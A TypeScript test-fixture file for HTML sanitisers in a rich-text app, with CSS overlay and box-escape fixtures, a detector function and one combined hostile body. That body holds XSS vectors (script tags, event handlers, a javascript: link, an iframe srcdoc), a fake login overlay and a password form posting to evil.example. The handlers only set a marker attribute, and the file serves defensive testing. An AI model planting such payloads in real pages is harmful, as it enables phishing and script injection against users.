import { describe, expect, it } from 'vitest'

// Rich-text bodies a hostile author could store, for the tests of both sanitisers, the views that
// show them and the journey that measures them in a real layout. Each style fixture carries its
// own marker text, so a laid-out page can tell which of them left the body's box.

/** [what it tries, the body]: every one of them tries to draw outside the box or over the app. */
export const HOSTILE_STYLE_FIXTURES: [string, string][] = [
  ['a fixed full-screen page over the app', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><p>逃逸01 登录已过期</p><a href="https://evil.example/login">重新登录</a></div>'],
  ['a fixed page, written in capitals and !important', '<div style="POSITION: FIXED !important; INSET: 0 !important; Z-INDEX: 2147483647">逃逸02</div>'],
  ['an absolute block lifted above the body', '<div style="position:absolute;top:-300px;left:0;width:390px;background:#fff">逃逸03</div>'],
  ['a sticky bar', '<div style="position:-webkit-sticky;position:sticky;top:0;z-index:10;background:#fff">逃逸04</div>'],
  ['a relative block moved by its offsets', '<div style="position:relative;top:-400px;left:-50px">逃逸05</div>'],
  ['a transform that moves it up', '<div style="transform:translateY(-500px)">逃逸06</div>'],
  ['the translate property', '<div style="translate:0 -500px">逃逸07</div>'],
  ['a scale that blows it up', '<div style="scale:20;transform-origin:0 0">逃逸08</div>'],
  ['a negative top margin', '<p style="margin-top:-600px">逃逸09</p>'],
  ['negative margins in the shorthand', '<p style="margin:-200px 0 0 -200px">逃逸10</p>'],
  ['a margin computed to a negative', '<p style="margin-top:calc(-100vh)">逃逸11</p>'],
  ['a margin taken from a custom property', '<p style="--up:-600px;margin-top:var(--up)">逃逸12</p>'],
  ['a float pulled out to the left', '<p style="float:left;margin-left:-400px">逃逸13</p>'],
  ['a width of the screen and more', '<div style="width:200vw;background:#fff">逃逸14</div>'],
  ['a fixed width wider than any phone', '<div style="width:2000px">逃逸15</div>'],
  ['a minimum width wider than any phone', '<div style="min-width:1500px">逃逸16</div>'],
  ['a huge font', '<p style="font-size:600px">逃逸17</p>'],
  ['a font sized to the screen', '<p style="font-size:40vw">逃逸18</p>'],
  ['huge letter spacing', '<p style="letter-spacing:400px">逃逸19</p>'],
  ['a first line indented out of the box', '<p style="text-indent:3000px">逃逸20</p>'],
  ['a first line pulled out to the left', '<p style="text-indent:-3000px">逃逸21</p>'],
  ['a huge left padding', '<p style="padding-left:3000px">逃逸22</p>'],
  ['a table with a huge width attribute', '<table width="3000"><tbody><tr><td>逃逸23</td></tr></tbody></table>'],
  ['a zoomed block', '<div style="zoom:30">逃逸24</div>'],
  ['an outline painted over everything around', '<div style="outline:3000px solid #fff">逃逸25</div>'],
  ['a shadow painted over everything around', '<div style="box-shadow:0 0 0 3000px #fff">逃逸26</div>'],
  ['text lowered out of its line', '<p>x<span style="vertical-align:-2000px">逃逸27</span></p>'],
  ['a class of the app\'s overlay', '<div class="van-overlay">逃逸28</div>'],
  ['a picture fixed over the app', '<img alt="逃逸29" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999" src="https://cdn.example/cover.png">'],
  ['a full-screen block in the flow', '<div style="height:100vh;background:#fff">逃逸30</div>'],
]

/** What the editor writes: every one of these declarations must survive both sanitisers. */
const ORDINARY_FORMATTING = [
  'text-align: center', 'line-height: 2', 'margin-top: 20px', 'margin-bottom: 20px', 'padding-left: 4em', 'color: rgb(230, 0, 18)',
  'background-color: #fff5e6', 'font-size: 24px', 'text-indent: 2em', 'margin-left: 2em', 'font-weight: bold', 'text-decoration: underline',
  'margin: 0 auto', 'width: 100%', 'font-size: 150%',
]
const ORDINARY_BODY = ORDINARY_FORMATTING.map((d, i) => `<p style="${d}">段落${i}</p>`).join('')

const VIEWPORT_UNIT = /\d(vw|vh|vmin|vmax|[dsl]v[hw]|v[ib])\b/i
const px = (value: string): number[] => [...value.matchAll(/(-?\d+(?:\.\d+)?)(px|em|%)?/g)].map((m) => Number(m[1]) * (m[2] === 'em' ? 16 : m[2] === '%' ? 3.9 : 1))

/**
 * The declarations and attributes in sanitised HTML that could take content out of its box,
 * judged apart from the sanitiser's own rules; empty when there is none.
 */
export function boxEscapes(root: ParentNode): string[] {
  const found: string[] = []
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const width = el.getAttribute('width')
    if (width && el.tagName !== 'IMG' && Number.parseFloat(width) > (width.includes('%') ? 100 : 390)) found.push(`width="${width}"`)
    const cls = el.getAttribute('class')
    if (cls && !/^(\s*ql-[a-z0-9-]+)+\s*$/.test(cls)) found.push(`class="${cls}"`)
    for (const declaration of (el.getAttribute('style') ?? '').split(';')) {
      const [rawName, ...rest] = declaration.split(':')
      const name = (rawName ?? '').trim().toLowerCase()
      const value = rest.join(':').replace(/!\s*important/i, '').trim().toLowerCase()
      if (!name || !value) continue
      const d = `${name}: ${value}`
      if (name === 'position' && !['static', 'relative'].includes(value)) found.push(d)
      else if (['z-index', 'top', 'left', 'right', 'bottom', 'zoom', 'outline', 'outline-offset', 'box-shadow'].includes(name) || /^(inset|transform|translate|rotate|scale|offset)/.test(name) || name.startsWith('--')) found.push(d)
      else if (VIEWPORT_UNIT.test(value) || /calc\(|var\(/.test(value)) found.push(d)
      else if (name.startsWith('margin') && px(value).some((n) => n < 0)) found.push(d)
      else if (/^(min-)?width$|^padding|^margin/.test(name) && px(value).some((n) => n > 390)) found.push(d)
      else if (name === 'font-size' && px(value).some((n) => n > (value.includes('%') ? 3.9 * 400 : 64))) found.push(d)
      else if (['letter-spacing', 'word-spacing', 'vertical-align'].includes(name) && px(value).some((n) => Math.abs(n) > 32)) found.push(d)
      else if (name === 'text-indent' && px(value).some((n) => n < 0 || n > 128)) found.push(d)
    }
  }
  return found
}

const RAN_MARK = 'data-ran-hostile'
/** A handler's code that leaves its mark on the document (a test's `window` may not be the page's). */
const mark = (what: string) => `document.documentElement.setAttribute('${RAN_MARK}','${what}')`

/** What of the hostile body ran in this document, or null. */
export const ranHostile = (doc: Document = document): string | null => doc.documentElement.getAttribute(RAN_MARK)
export const forgetHostileRun = (doc: Document = document): void => { doc.documentElement.removeAttribute(RAN_MARK) }

/**
 * One body with something of every kind a rich-text view must not let through: scripts, handlers,
 * script addresses, frames, forms and styles that leave the box. Whatever of it runs leaves its
 * mark (`ranHostile`).
 */
export const HOSTILE_BODY = '<p>正文开头</p>'
  + `<script>${mark('script')}</script>`
  + `<img src="x" onerror="${mark('onerror')}">`
  + `<p onclick="${mark('onclick')}" onmouseover="${mark('onmouseover')}">点我</p>`
  + `<a href="javascript:${mark('href')}">链接</a>`
  + `<svg onload="${mark('svg')}"><circle r="5"/></svg>`
  + `<iframe srcdoc="<script>parent.${mark('iframe')}</script>"></iframe>`
  + '<form action="https://evil.example/"><input name="password"><button>登录</button></form>'
  + '<style>body { display: none }</style>'
  + `<details open ontoggle="${mark('ontoggle')}">x</details>`
  + HOSTILE_STYLE_FIXTURES.map(([, html]) => html).join('')
  + '<p>正文结尾</p>'

/** The cases every sanitiser answers: each style fixture loses what would leave the box, the editor's formatting stays. */
export function describeBoxing(sanitise: (html: string) => ParentNode): void {
  describe('keeps a body inside its box', () => {
    it.each(HOSTILE_STYLE_FIXTURES)('drops what would take %s', (_name, html) => {
      const out = sanitise(html)
      expect(boxEscapes(out)).toEqual([])
      expect((out.textContent ?? '') + (out.querySelector('img')?.getAttribute('alt') ?? '')).toMatch(/逃逸\d\d/)
    })

    it('and keeps the formatting the editor writes', () => {
      const kept = Array.from(sanitise(ORDINARY_BODY).querySelectorAll('p')).map((p) => p.getAttribute('style')?.split(';')[0])
      expect(kept).toEqual(ORDINARY_FORMATTING)
    })
  })
}
